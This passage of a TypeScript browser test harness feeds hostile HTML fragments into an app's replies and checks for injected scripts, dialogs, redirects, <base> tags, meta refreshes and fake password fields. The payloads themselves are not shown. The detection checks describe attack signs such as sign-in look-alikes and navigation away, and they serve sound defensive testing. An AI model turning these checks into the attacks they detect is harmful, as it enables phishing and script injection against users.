      for (const control of root.querySelectorAll('[popovertarget], [commandfor], [interestfor]'))
        click(control);
      for (const form of root.querySelectorAll('form')) {
        const submit = form.querySelector<HTMLElement>('button, input[type="submit"]');
        if (submit) submit.click();
        else form.requestSubmit();
        tapped += 1;
      }
      for (const link of root.querySelectorAll('a, area, [href]')) {
        const address = link.getAttribute('href') ?? link.getAttribute('xlink:href') ?? '';
        if (address === '' || address.startsWith('#')) continue;
        let url: URL | undefined;
        try {
          url = new URL(address, window.location.href);
        } catch {
          url = undefined;
        }
        if (url && url.origin === window.location.origin) continue;
        click(link);
      }
    }
    return tapped;
  }, area);
}

/** Lets handlers of loaded and failed images and toggled elements run. */
async function settle(page: Page): Promise<void> {
  await page.evaluate(
    () =>
      new Promise<void>((resolve) => {
        // The second callback runs a frame after the first, so at least one frame has been drawn
        // in between.
        requestAnimationFrame(() => requestAnimationFrame(() => resolve()));
      }),
  );
  await page.waitForTimeout(60);
}

/** The page-wide signs: the real sign-in is the only password field, nothing navigated away. */
function inspectPage(page: Page): Promise<Findings> {
  // Looks at the whole document and not at an area, since markup can end up outside the place it
  // was meant for.
  return page.evaluate(() => {
    const found: string[] = [];
    for (const input of document.querySelectorAll('input[type="password"]')) {
      // Both conditions must hold: a field elsewhere that borrows the id is reported, and so is a
      // second password field inside the sign-in screen under another id.
      if (input.id !== 'signin-password' || !input.closest('#signin-screen'))
        found.push('a password input outside the sign-in screen');
    }
    if (document.querySelectorAll('base').length > 0) found.push('a <base> element in the page');
    for (const meta of document.querySelectorAll('meta[http-equiv]')) {
      if ((meta.getAttribute('http-equiv') ?? '').toLowerCase() === 'refresh') found.push('a meta refresh');
    }
    return found;
  });
}

/**
 * These lists only grow during a session. runSession notes their lengths before a case and takes
 * what lies beyond them afterwards, except for popups, which it reads once at the end.
 */
interface Watch {
  pwned: string[];
  dialogs: string[];
  awayRequests: string[];
  popups: string[];
}

/** The trap every payload calls, dialogs, and navigations away, recorded from the first script on. */
async function watch(page: Page): Promise<Watch> {
  const seen: Watch = { pwned: [], dialogs: [], awayRequests: [], popups: [] };
  await page.exposeFunction('__hostileRan', (id: string) => seen.pwned.push(id));
  await page.addInitScript(() => {
    const report = (window as unknown as { __hostileRan: (id: string) => void }).__hostileRan;
    Object.defineProperty(window, '__pwned', { value: (id: string) => report(String(id)) });
  });
  page.on('dialog', (dialog) => {
    seen.dialogs.push(dialog.message());
    void dialog.dismiss().catch(() => undefined);
  });
  page.context().on('page', (opened) => seen.popups.push(opened.url()));
  // A load of the page itself (a form sent to the app's own address) counts as going away too.
  page.on('request', (request) => {
    if (request.isNavigationRequest() && request.frame() === page.mainFrame())
      seen.awayRequests.push(request.url());
  });
  const origin = new URL(baseUrl()).origin;
  await page.context().route(
    (url) => url.origin !== origin,
    async (route: Route) => {
      const request = route.request();
      if (request.isNavigationRequest()) seen.awayRequests.push(request.url());
      await route.fulfill({ status: 404, body: '' });
    },
  );
  return seen;
}

/**
 * Replies come wrapped in the callback named by the request. With the callback cb, the text
 * cb({"html":"x"}) loses its first three characters and its last and leaves {"html":"x"}. Anything
 * else, such as an error page, throws with the first 80 characters shown.
 */
function unwrap(text: string, callback: string): Reply {
  const prefix = `${callback}(`;
  if (!text.startsWith(prefix) || !text.endsWith(')'))
    throw new Error(`not a wrapped reply: ${text.slice(0, 80)}`);
  return JSON.parse(text.slice(prefix.length, -1)) as Reply;
}

/** Rewrites the session's replies: each field gets the current case's markup. */
async function intercept(page: Page, session: Session, current: () => { payload: Payload; n: number }) {
  // One route for each distinct path. With one per field, a single handler would answer the
  // request and the other fields on that path would go without their markup.
  const paths = new Set(session.fields.map((f) => f.path));
  for (const path of paths) {
    await page.route(
      (url) => url.pathname === path,
      async (route) => {
        const url = new URL(route.request().url());
        // Every query value the field names must be in the request; a field without a query
        // matches any request to its path. All matches are written into the same reply, as with
        // the facts and the lecturers of the session details.
        const fields = session.fields.filter(
          (f) =>
            f.path === path &&
            Object.entries(f.query ?? {}).every(([key, value]) => url.searchParams.get(key) === value),
        );
        // Another kind of request on a shared path passes through unchanged.
        if (fields.length === 0) return route.continue();
        const callback = url.searchParams.get('callback') ?? '';
        const response = await route.fetch();
        const reply = unwrap(await response.text(), callback);
        // Read when the reply has come back and not when the route was set up, so one handler
        // serves all cases.
        const { payload, n } = current();
        for (const field of fields) {
          const id = `${field.row} / ${payload.kind}`;
          field.put(reply, payloadFor(payload, id, n), bareFor(payload, id, n));
        }
        // Passing the fetched response keeps its status and headers; only the body is replaced, in
        // the same wrapping that the app asked for.
        await route.fulfill({ response, body: `${callback}(${JSON.stringify(reply)})` });
      },
    );
  }
}

async function runSession(session: Session): Promise<void> {
  // Runs before any route is installed, so the starting screen and its links come from ordinary
  // replies.
  const phone = await session.start();
  const { page } = phone;
  const seen = await watch(page);
  // The trap is installed for the page that is already open, too.
  await page.evaluate(() => {
    const report = (window as unknown as { __hostileRan: (id: string) => void }).__hostileRan;
    // Init scripts reach only documents created after they were added. If such a document has
    // loaded in the meantime the property is already there, and defining it again would throw.
    if (!('__pwned' in window))
      Object.defineProperty(window, '__pwned', { value: (id: string) => report(String(id)) });
  });
  const origin = new URL(page.url()).origin;
  // The first payload also stands in for any request that arrives before the loop begins. The
  // handlers read this variable through the function passed to intercept, so assigning a new case
  // is all it takes to switch them.
  let current = { payload: payloads[0] as Payload, n: 0 };
  await intercept(page, session, () => current);
  for (const [n, payload] of payloads.entries()) {
    current = { payload, n };
    const before = { pwned: seen.pwned.length, dialogs: seen.dialogs.length, away: seen.awayRequests.length };
    const cells = new Map<Field, Findings>(session.fields.map((f) => [f, []]));
    await session.load(page, n);
    for (const field of session.fields) {
      const findings = cells.get(field) ?? [];
      try {
        if (field.placed) await field.placed(page, n);
        else
          await page.waitForSelector(within(field.area, `[data-hostile-case="${n}"]`), {
            state: 'attached',
            timeout: 10_000,
          });
      } catch {
        // A failed or timed-out wait becomes a finding for this field alone, and the others are
        // still tried. The area is then not inspected, since it may still show the previous case.
        findings.push('the markup was never placed');
        continue;
      }
      if (field.show) await field.show(page);
      // Inspected before the taps, because a tap may change what is on the page.
      findings.push(...(await inspectArea(page, field.area)));
      await tapControls(page, field.area);
    }
    await settle(page);
    const pageFindings = await inspectPage(page);
    // Compares origins, so moving between the app's own pages is no finding.
    if (new URL(page.url()).origin !== origin) pageFindings.push(`the app left for ${page.url()}`);
    const dialogs = seen.dialogs.slice(before.dialogs);
    if (dialogs.length > 0) pageFindings.push(`a dialog opened: ${dialogs.join(', ')}`);
    const away = seen.awayRequests.slice(before.away);
    if (away.length > 0) pageFindings.push(`the app navigated to ${away.join(', ')}`);
    const ran = seen.pwned.slice(before.pwned);
    for (const field of session.fields) {
      const findings = cells.get(field) ?? [];
      // A reported id begins with its field's row, so it counts against that field only, unlike
      // the page-wide findings added next.
      if (ran.some((id) => id.startsWith(`${field.row} /`))) findings.push('a script ran');
      // What the page shows as a whole counts against every field placed in it.
      findings.push(...pageFindings);
      // Repeats are dropped, as several elements in an area can give the same text.
      record(field.row, payload.kind, [...new Set(findings)]);
    }
    if (session.after) await session.after(page);
  }
  // Windows are not tied to a case, so they are noted under an additional kind on every field of
  // the session. That entry fails the test, and it shows up in the printed list of failures but
  // has no column in the table.
  if (seen.popups.length > 0) {
    for (const field of session.fields)
      results.get(field.row)?.set('(windows opened)', [seen.popups.join(', ')]);
  }
  await page.context().close();
}

function printTable(): void {
  // Goes by the order of the sessions and not by that of the results, which depends on which test
  // finished first. Rows without results are left out, so a run of a few tests prints only those.
  const rows = sessions.flatMap((s) => s.fields.map((f) => f.row)).filter((row) => results.has(row));
  const kinds = payloads.map((p) => p.kind);
  // The 5 is the width of the heading "field"; it also keeps the maximum finite when no row has
  // results.
  const rowWidth = Math.max(...rows.map((r) => r.length), 5);
  const header = `${'field'.padEnd(rowWidth)} | ${kinds.map((_, i) => String(i + 1).padStart(2)).join(' ')}`;
  const lines = [header, '-'.repeat(header.length)];
  for (const row of rows) {
    const cells = kinds.map((kind) => {
      const findings = results.get(row)?.get(kind);
      // A question mark stands for a case that was never recorded, for instance because a load
      // threw before it. The cells are two characters wide, like the column numbers above them.
      return findings === undefined ? ' ?' : findings.length === 0 ? ' ✓' : ' ✗';
    });
    lines.push(`${row.padEnd(rowWidth)} | ${cells.join(' ')}`);
  }
  lines.push('', ...kinds.map((kind, i) => `${String(i + 1).padStart(2)} ${kind}`));
  const failures = rows.flatMap((row) =>
    [...(results.get(row)?.entries() ?? [])]
      .filter(([, findings]) => findings.length > 0)
      .map(([kind, findings]) => `${row} / ${kind}: ${findings.join('; ')}`),
  );
  if (failures.length > 0) lines.push('', 'Failed:', ...failures);
  console.log(`\nHostile fragments, fields by payloads (✓ passed)\n${lines.join('\n')}\n`);
}

// Done once and not before each test, because the tests overlap and a reset would change the
// service's state under those still running.
beforeAll(() => service.reset());
afterAll(async () => {
  // Printed from here so that the table also appears after failed tests, and before the browser is
  // closed, so that trouble in closing cannot hold it back.
  printTable();
  await closeBrowser();
});

// The sessions share nothing but the stand-in service, so they run side by side.
describe.concurrent('hostile fragments', () => {
  it.for(sessions.map((s) => [s.name, s] as const))(
    'the %s fields place no script, no way out and no sign-in look-alike',
    async ([, session], { expect }) => {
      // Findings do not throw inside the session. They are gathered over all payloads, so a
      // failure lists every affected cell at once.
      await runSession(session);
      const failed = session.fields.flatMap((field) =>
        [...(results.get(field.row)?.entries() ?? [])]
          .filter(([, findings]) => findings.length > 0)
          .map(([kind, findings]) => `${field.row} / ${kind}: ${findings.join('; ')}`),
      );
      expect(failed).toEqual([]);
      // An empty list of failures would also result if cases had been skipped; this makes sure
      // that each field has an entry for every payload.
      for (const field of session.fields) expect(results.get(field.row)?.size).toBe(payloads.length);
    },
  );
});
